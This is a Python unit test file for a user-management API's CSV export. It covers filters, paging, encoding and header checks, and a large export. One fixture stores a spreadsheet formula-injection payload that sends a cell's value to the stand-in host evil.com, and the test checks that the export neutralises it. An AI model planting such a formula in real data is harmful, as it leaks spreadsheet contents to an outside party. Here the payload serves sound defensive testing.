"""GET /api/users as a CSV file: the same filters, every page, spreadsheet-safe
cells after a byte order mark, sent from a file rather than from memory."""

import csv
import io
import unittest

from harness import insert_users
from test_user_management import ManagedService
from test_users_api import envelope

BOM = "\ufeff"
HEADER = ["username", "display_name", "email", "groups", "disabled", "created_at", "updated_at",
          "expires_at"]


class UsersExportTest(ManagedService):
    def setUp(self):
        super().setUp()
        # alice: admins, dev (imported); bob: disabled, no groups.
        insert_users(self.box, [
            ("carol", '=HYPERLINK("http://evil.example/?p="&D3)', "carol@example.org", '["staff"]', 0),
            ("dave", "Dave \"D\" Smith, Jr.", "+dave@example.org", '["ops","staff"]', 0)])

    def export(self, query="?format=csv", headers=None, method="GET"):
        resp = self.service.api(method, "/api/users" + query, headers=headers)
        self.assertEqual(resp.status, 200, resp)
        self.assertEqual(resp.header("Content-Type"), "text/csv; charset=utf-8")
        self.assertEqual(resp.header("Content-Disposition"), 'attachment; filename="users.csv"')
        return resp

    def rows(self, resp):
        text = resp.body.decode("utf-8")
        self.assertTrue(text.startswith(BOM), text[:10])
        self.assertTrue(text.endswith("\r\n"))
        rows = list(csv.reader(io.StringIO(text[len(BOM):], newline="")))
        self.assertEqual(rows[0], HEADER)
        return rows[1:]

    def test_every_user_with_spreadsheet_safe_cells(self):
        resp = self.export()
        self.assertIn(b'"carol","\'=HYPERLINK(""http://evil.example/?p=""&D3)"', resp.body)
        rows = self.rows(resp)
        self.assertEqual([row[:5] for row in rows], [
            ["alice", "Alice Example", "alice@example.org", "admins;dev", "false"],
            ["bob", "Bob", "bob@example.org", "", "true"],
            ["carol", "'=HYPERLINK(\"http://evil.example/?p=\"&D3)", "carol@example.org", "staff", "false"],
            ["dave", 'Dave "D" Smith, Jr.', "'+dave@example.org", "ops;staff", "false"]])
        self.assertRegex(rows[0][5], r"^\d{4}-\d\d-\d\dT\d\d:\d\d:\d\dZ$")
        # Every line's every cell is quoted.
        for line in resp.body.decode()[1:].split("\r\n")[:-1]:
            self.assertTrue(line.startswith('"') and line.endswith('"'), line)

    def test_the_filters_apply_and_paging_does_not(self):
        rows = self.rows(self.export("?format=csv&group=staff&limit=1&offset=1"))
        self.assertEqual([row[0] for row in rows], ["carol", "dave"])
        rows = self.rows(self.export("?q=ALICE&format=csv"))
        self.assertEqual([row[0] for row in rows], ["alice"])
        rows = self.rows(self.export("?disabled=true", headers={"Accept": "text/csv"}))
        self.assertEqual([row[0] for row in rows], ["bob"])
        rows = self.rows(self.export("", headers={"Accept": "application/json;q=0.9, text/csv"}))
        self.assertEqual(len(rows), 4)

    def test_json_stays_the_default(self):
        for query, headers in (("", None), ("?format=json", {"Accept": "text/csv"}),
                               ("", {"Accept": "text/csv;q=0"}), ("", {"Accept": "*/*"})):
            resp = self.service.api("GET", "/api/users" + query, headers=headers)
            self.assertEqual((resp.status, resp.header("Content-Type")), (200, "application/json"),
                             (query, headers))
        resp = self.service.api("GET", "/api/users?format=xlsx")
        self.assertEqual((resp.status, resp.body), (400, envelope(
            400, 'Invalid query parameter "format": must be csv or json')))
        resp = self.service.api("GET", "/api/users?format=csv&limit=0")
        self.assertEqual(resp.status, 400)

    def test_the_length_is_announced_and_head_stays_refused(self):
        whole = self.export()
        self.assertEqual(whole.header("Content-Length"), str(len(whole.body)))
        # HEAD on the users list is refused as it always was, CSV or not.
        head = self.service.api("HEAD", "/api/users?format=csv")
        self.assertEqual((head.status, head.body), (405, b""))

    def test_a_hundred_thousand_users(self):
        count = 100_000
        with self.box.db() as conn:
            conn.executemany(
                "INSERT INTO users (username, displayname, email, password_hash, groups, disabled) "
                "VALUES (?, ?, ?, 'h', '[\"many\"]', 0)",
                ((f"u{i:06d}", f"User {i}", f"u{i}@example.org") for i in range(count)))
        rows = self.rows(self.export("?format=csv&group=many"))
        self.assertEqual(len(rows), count)
        self.assertEqual(rows[0][:4], ["u000000", "User 0", "u0@example.org", "many"])
        self.assertEqual(rows[-1][0], f"u{count - 1:06d}")


if __name__ == "__main__":
    unittest.main()
